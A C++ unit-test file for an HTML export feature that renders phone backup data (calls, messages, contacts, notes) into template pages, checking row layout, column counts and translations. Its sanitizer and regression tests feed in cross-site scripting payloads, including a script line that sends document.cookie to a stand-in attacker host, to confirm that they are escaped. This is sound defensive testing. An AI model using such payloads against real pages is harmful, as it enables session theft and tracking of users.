// HTML pages: the template's line rules, the rows of each category, and
// texts from other people that must stay text.
#include "HtmlExport.h"
#include "Paths.h"
#include "TestSupport.h"

#include <gtest/gtest.h>
#include <wx/intl.h>
#include <wx/translation.h>

#include <sstream>

namespace {

std::vector<std::string> Lines(const std::string &text)
{
    std::vector<std::string> lines;
    std::istringstream in(text);
    std::string line;
    while (std::getline(in, line))
        lines.push_back(line);
    return lines;
}

std::vector<std::string> RowLines(const std::string &page)
{
    std::vector<std::string> rows;
    for (const std::string &l : Lines(page))
        if (l.rfind("<tr>", 0) == 0)
            rows.push_back(l);
    return rows;
}

// Owns the item list of an export request.
struct Request {
    ExportRequest r;
    explicit Request(int kind, const std::string &folder)
    {
        r.kind = kind;
        r.folder = wxString::FromUTF8(folder.c_str());
        r.items = new ItemList;
    }
    ~Request() { DeleteItemList(r.items); }
    template <class T>
    T *Add()
    {
        auto *t = new T;
        r.items->push_back(t);
        return t;
    }
};

const std::string kTemplate = "<html>\n<head>\n<title>\n</title>\n</head>\n<body>\n<table>\n</table>\n</body>\n</html>\n";

}  // namespace

TEST(WritePage, PutsTitleAndRowsAfterTheirLines)
{
    TempFolder tmp;
    WriteBytes(tmp / "t.html", kTemplate);
    std::vector<std::string> rows;
    BuildRow(rows, true, {"A", "B"});
    BuildRow(rows, false, {"1", ""});
    BuildRow(rows, false, {});  // no cells: no row
    ASSERT_EQ(rows.size(), 2u);
    EXPECT_EQ(rows[0], "<tr><th>A</th><th>B</th></tr>");
    EXPECT_EQ(rows[1], "<tr><td>1</td><td></td></tr>");

    ASSERT_TRUE(WritePage(rows, "Notes", tmp / "t.html", tmp / "p.html"));
    EXPECT_EQ(ReadBytes(tmp / "p.html"),
              "<html>\n<head>\n<title>\nNotes\n</title>\n</head>\n<body>\n<table>\n"
              "<tr><th>A</th><th>B</th></tr>\n<tr><td>1</td><td></td></tr>\n</table>\n</body>\n</html>\n");
}

TEST(WritePage, LineRulesOfTheTemplate)
{
    const struct {
        const char *name;
        std::string tmpl;
        std::string page;
    } cases[] = {
        {"both on one line: title only", "<title><table>\n", "<title><table>\nT\n"},
        {"every table line gets the rows", "<table a>\nx\n<table b>", "<table a>\nR\nx\n<table b>\nR\n"},
        {"every title line gets the title", "<title>\n<title>\n", "<title>\nT\n<title>\nT\n"},
        {"no markers: plain copy", "plain\n", "plain\n"},
        {"last line without a break", "a\n<title>", "a\n<title>\nT\n"},
        {"case as written", "<TITLE>\n<Table>\n", "<TITLE>\n<Table>\n"},
        {"empty template", "", ""},
    };
    for (const auto &c : cases) {
        TempFolder tmp;
        WriteBytes(tmp / "t.html", c.tmpl);
        ASSERT_TRUE(WritePage({"R"}, "T", tmp / "t.html", tmp / "p.html")) << c.name;
        EXPECT_EQ(ReadBytes(tmp / "p.html"), c.page) << c.name;
    }
}

TEST(WritePage, WritesNothingWithoutTemplateOrWritableFolder)
{
    TempFolder tmp;
    EXPECT_FALSE(WritePage({"R"}, "T", tmp / "missing.html", tmp / "p.html"));
    EXPECT_FALSE(Exists(tmp / "p.html"));
    WriteBytes(tmp / "t.html", kTemplate);
    EXPECT_FALSE(WritePage({"R"}, "T", tmp / "t.html", tmp / "no/such/folder/p.html"));
}

TEST(HtmlEscape, CellTextsAreNeverMarkup)
{
    EXPECT_EQ(EscapeHtml(std::string("<script>alert('x')</script> & \"q\"")),
              "&lt;script&gt;alert(&#39;x&#39;)&lt;/script&gt; &amp; &quot;q&quot;");
    EXPECT_EQ(EscapeHtml(wxString::FromUTF8("Grüße <b>東京</b>")), "Grüße &lt;b&gt;東京&lt;/b&gt;");
}

TEST(HtmlEscape, NoteBodiesKeepOnlyHarmlessFormatting)
{
    const struct {
        const char *body;
        const char *html;
    } cases[] = {
        {"<div>Shopping</div><div><br></div><ul><li>milk</li><li>eggs</li></ul>",
         "<div>Shopping</div><div><br></div><ul><li>milk</li><li>eggs</li></ul>"},
        {"<B>bold</B> <i>it</i><br/>x", "<b>bold</b> <i>it</i><br>x"},
        {"<div style=\"background:url(https://evil.example/p)\" onclick=\"x()\">t</div>", "<div>t</div>"},
        {"<script>alert(1)</script>", "&lt;script&gt;alert(1)&lt;/script&gt;"},
        {"<img src=x onerror=alert(1)>", "&lt;img src=x onerror=alert(1)&gt;"},
        {"<a href=\"javascript:x()\">link</a>", "&lt;a href=&quot;javascript:x()&quot;&gt;link&lt;/a&gt;"},
        {"<iframe src=\"https://evil.example\"></iframe>",
         "&lt;iframe src=&quot;https://evil.example&quot;&gt;&lt;/iframe&gt;"},
        {"<!-- c --><style>*{}</style>", "&lt;!-- c --&gt;&lt;style&gt;*{}&lt;/style&gt;"},
        {"<b>open <i>nested</b> after", "<b>open <i>nested</i></b> after"},  // closes what is inside
        {"</div>stray", "stray"},
        {"<p>unclosed", "<p>unclosed</p>"},
        {"1 < 2 && 3 > 2", "1 &lt; 2 &amp;&amp; 3 &gt; 2"},
        {"&amp; &#39; &#x1F600; &bogus", "&amp; &#39; &#x1F600; &amp;bogus"},
        {"<b", "&lt;b"},
        {"<bx>no</bx>", "&lt;bx&gt;no&lt;/bx&gt;"},
        {"<div title=\"a>b\">t</div>", "<div>b&quot;&gt;t</div>"},
    };
    for (const auto &c : cases)
        EXPECT_EQ(SanitizeNoteHtml(c.body), c.html) << c.body;
}

class ExportPages : public ::testing::Test {
protected:
    TempFolder out;
    std::string Page(const char *name) { return ReadBytes(out / name); }
};

TEST_F(ExportPages, StagedTemplateIsFound)
{
    // The test program sits in a staged bin/ folder with the real template beside it.
    ASSERT_TRUE(Exists(std::string(GetTemplatePath().utf8_str())));
    Request q(0, out.dir());
    auto *call = q.Add<CallHistory>();
    call->name = "Anna";
    q.r.selected = {0};
    ExportCallHistoryPage(q.r);
    const std::string page = Page("Call History.html");
    EXPECT_NE(page.find("<meta charset=\"utf-8\">"), std::string::npos);
    EXPECT_NE(page.find("Content-Security-Policy"), std::string::npos);
    const std::vector<std::string> lines = Lines(page);
    int titles = 0;
    for (size_t i = 0; i + 1 < lines.size(); ++i)
        if (lines[i].find("<title") != std::string::npos) {
            EXPECT_EQ(lines[i + 1], "Call History");
            ++titles;
        }
    EXPECT_GE(titles, 1);
    EXPECT_EQ(RowLines(page), (std::vector<std::string>{
                                  "<tr><th>Name</th><th>Phone Number</th><th>Date Time</th><th>Type</th><th>Duration</th></tr>",
                                  "<tr><td>Anna</td><td></td><td></td><td></td><td></td></tr>"}));
}

TEST_F(ExportPages, ConversationsNumberedByPositionWithTheirMessages)
{
    Request q(2, out.dir());
    auto *first = q.Add<Sms>();
    first->another = "Bob";
    first->phone = "+1 555 0100";
    for (int i = 0; i < 3; ++i) {
        auto *m = new Message;
        m->text = wxString::Format("m%d", i);
        m->date = "2015-03-01 09:03:07";
        m->type = i == 1 ? 1 : 0;
        first->messages.push_back(m);
    }
    auto *unselected = q.Add<Sms>();
    unselected->another = "Skipped";
    auto *second = q.Add<Sms>();
    second->another = "Cleo";
    q.r.selected = {0, 7, 2};  // 7 lies outside the list
    ExportMessagesPage(q.r);
    EXPECT_EQ(RowLines(Page("Messages.html")),
              (std::vector<std::string>{
                  "<tr><th>ID</th><th>Name</th><th>Phone Number</th><th>Message</th><th>Date Time</th><th>Type</th><th>Text</th></tr>",
                  "<tr><td>1</td><td>Bob</td><td>+1 555 0100</td><td>-&gt;</td><td>-</td><td>-</td><td>-</td></tr>",
                  "<tr><td></td><td></td><td></td><td>-&gt;</td><td>2015-03-01 09:03:07</td><td>Received</td><td>m0</td></tr>",
                  "<tr><td></td><td></td><td></td><td>-&gt;</td><td>2015-03-01 09:03:07</td><td>Sent</td><td>m1</td></tr>",
                  "<tr><td></td><td></td><td></td><td>-&gt;</td><td>2015-03-01 09:03:07</td><td>Received</td><td>m2</td></tr>",
                  "<tr><td>3</td><td>Cleo</td><td></td><td>-&gt;</td><td>-</td><td>-</td><td>-</td></tr>"}));
}

// A group's received messages name their sender; a picture sent alone reads
// as its file name, not as an empty cell.
TEST_F(ExportPages, GroupMessagesNameTheirSendersAndAttachments)
{
    Request q(2, out.dir());
    auto *group = q.Add<Sms>();
    group->another = "Saturday market";
    group->group = true;
    auto *emma = new Message;
    emma->text = wxString(wxUniChar(0xFFFC));
    emma->sender = "+14155550132";
    emma->senderName = "Emma Hartley";
    emma->attachments = {"market.jpg"};
    auto *mine = new Message;
    mine->text = "Count me in";
    mine->type = 1;
    auto *unnamed = new Message;
    unnamed->text = "Me too";
    unnamed->sender = "+16505550101";
    group->messages = {emma, mine, unnamed};
    q.r.selected = {0};
    ExportMessagesPage(q.r);
    const std::vector<std::string> rows = RowLines(Page("Messages.html"));
    ASSERT_EQ(rows.size(), 5u);
    EXPECT_EQ(rows[2], "<tr><td></td><td>Emma Hartley</td><td></td><td>-&gt;</td><td></td><td>Received</td>"
                       "<td>[Attachment: market.jpg]</td></tr>");
    EXPECT_EQ(rows[3], "<tr><td></td><td></td><td></td><td>-&gt;</td><td></td><td>Sent</td><td>Count me in</td></tr>");
    EXPECT_EQ(rows[4], "<tr><td></td><td>+16505550101</td><td></td><td>-&gt;</td><td></td><td>Received</td>"
                       "<td>Me too</td></tr>");
}

TEST_F(ExportPages, ContactsWithTheirProperties)
{
    Request q(1, out.dir());
    auto *c = q.Add<Contact>();
    c->name = "Anna";
    c->birthday = "1990-01-02";
    auto *p = new ContactProperty;
    p->label = "mobile";
    p->value = "+1 555 0100";
    c->properties.push_back(p);
    q.r.selected = {0};
    ExportContactsPage(q.r);
    EXPECT_EQ(RowLines(Page("Contacts.html")),
              (std::vector<std::string>{
                  "<tr><th>ID</th><th>Name</th><th>Organization</th><th>Department</th><th>Note</th><th>Birthday</th>"
                  "<th>Job Title</th><th>Nick Name</th><th>Create Date</th><th>Type</th><th>Value</th></tr>",
                  "<tr><td>1</td><td>Anna</td><td></td><td></td><td></td><td>1990-01-02</td><td></td><td></td><td></td>"
                  "<td>-</td><td>-</td></tr>",
                  "<tr><td></td><td></td><td></td><td></td><td></td><td></td><td></td><td></td><td></td>"
                  "<td>mobile</td><td>+1 555 0100</td></tr>"}));
}

TEST_F(ExportPages, EachTextCategoryHasItsPageAndColumns)
{
    const struct {
        int kind;
        const char *page;
        size_t columns;
    } cases[] = {
        {4, "Notes.html", 3}, {5, "Safari.html", 3}, {6, "Calendar.html", 8}, {7, "Reminders.html", 6},
    };
    for (const auto &c : cases) {
        Request q(c.kind, out.dir());
        if (c.kind == 4)
            q.Add<Note>()->title = "t";
        else if (c.kind == 5)
            q.Add<SafariHistory>()->title = "t";
        else
            q.Add<Calendar>()->title = "t";
        q.r.selected = {0};
        RunExportTask(new ExportRequest(q.r));  // the task's own dispatch; no sink
        const std::vector<std::string> rows = RowLines(Page(c.page));
        ASSERT_EQ(rows.size(), 2u) << c.page;
        size_t cells = 0;
        for (size_t at = 0; (at = rows[1].find("<td>", at)) != std::string::npos; ++at)
            ++cells;
        EXPECT_EQ(cells, c.columns) << c.page;
        EXPECT_EQ(rows[1].rfind("<tr><td>", 0) == 0 && rows[1].find(">t<") != std::string::npos, true) << rows[1];
    }
}

TEST_F(ExportPages, NothingSelectedWritesNoPage)
{
    Request q(0, out.dir());
    q.Add<CallHistory>();
    ExportCallHistoryPage(q.r);
    EXPECT_TRUE(std::filesystem::is_empty(out.dir()));
}

TEST_F(ExportPages, SecondExportOverwritesTheFirst)
{
    Request q(5, out.dir());
    q.Add<SafariHistory>()->title = "first";
    q.Add<SafariHistory>()->title = "second";
    q.r.selected = {0, 1};
    ExportSafariPage(q.r);
    q.r.selected = {1};
    ExportSafariPage(q.r);
    const std::vector<std::string> rows = RowLines(Page("Safari.html"));
    ASSERT_EQ(rows.size(), 2u);
    EXPECT_NE(rows[1].find("second"), std::string::npos);
}

// Regression: cell texts were copied as they are, so a received message or a
// contact name could run script or load remote content in the page.
TEST_F(ExportPages, HostileTextsStayText)
{
    Request q(2, out.dir());
    auto *chat = q.Add<Sms>();
    chat->another = "<img src=https://evil.example/track.png>";
    auto *m = new Message;
    m->text = "<script>document.location='https://evil.example/?'+document.cookie</script><b>hi</b>";
    chat->messages.push_back(m);
    q.r.selected = {0};
    ExportMessagesPage(q.r);
    const std::string page = Page("Messages.html");
    for (const char *bad : {"<script", "<img", "<b>hi"})
        EXPECT_EQ(page.find(bad), std::string::npos) << bad;
    EXPECT_NE(page.find("&lt;script&gt;document.location="), std::string::npos);

    Request n(4, out.dir());
    auto *note = n.Add<Note>();
    note->title = "<svg onload=alert(1)>";
    note->body = "<div onclick=\"steal()\">Keep <b>this</b></div><object data=\"https://evil.example\"></object>";
    n.r.selected = {0};
    ExportNotesPage(n.r);
    const std::vector<std::string> rows = RowLines(Page("Notes.html"));
    ASSERT_EQ(rows.size(), 2u);
    EXPECT_EQ(rows[1], "<tr><td></td><td>&lt;svg onload=alert(1)&gt;</td><td><div>Keep <b>this</b></div>"
                       "&lt;object data=&quot;https://evil.example&quot;&gt;&lt;/object&gt;</td></tr>");
}

TEST_F(ExportPages, GermanCatalogueNamesThePageAndHeadersNotTheTitle)
{
    wxFileTranslationsLoader::AddCatalogLookupPathPrefix(RESTAVIO_TEST_CATALOGUES);
    auto *translations = new wxTranslations;
    wxTranslations::Set(translations);
    translations->SetLanguage("de");
    ASSERT_TRUE(translations->AddCatalog("language"));

    Request q(0, out.dir());
    q.Add<CallHistory>()->name = "Anna";
    q.r.selected = {0};
    ExportCallHistoryPage(q.r);
    wxTranslations::Set(nullptr);

    ASSERT_TRUE(Exists(out / "Anrufliste.html"));
    const std::string page = Page("Anrufliste.html");
    EXPECT_EQ(RowLines(page)[0],
              "<tr><th>Name</th><th>Telefonnummer</th><th>Datum Uhrzeit</th><th>Typ</th><th>Dauer</th></tr>");
    EXPECT_NE(page.find("\nCall History\n"), std::string::npos);
}
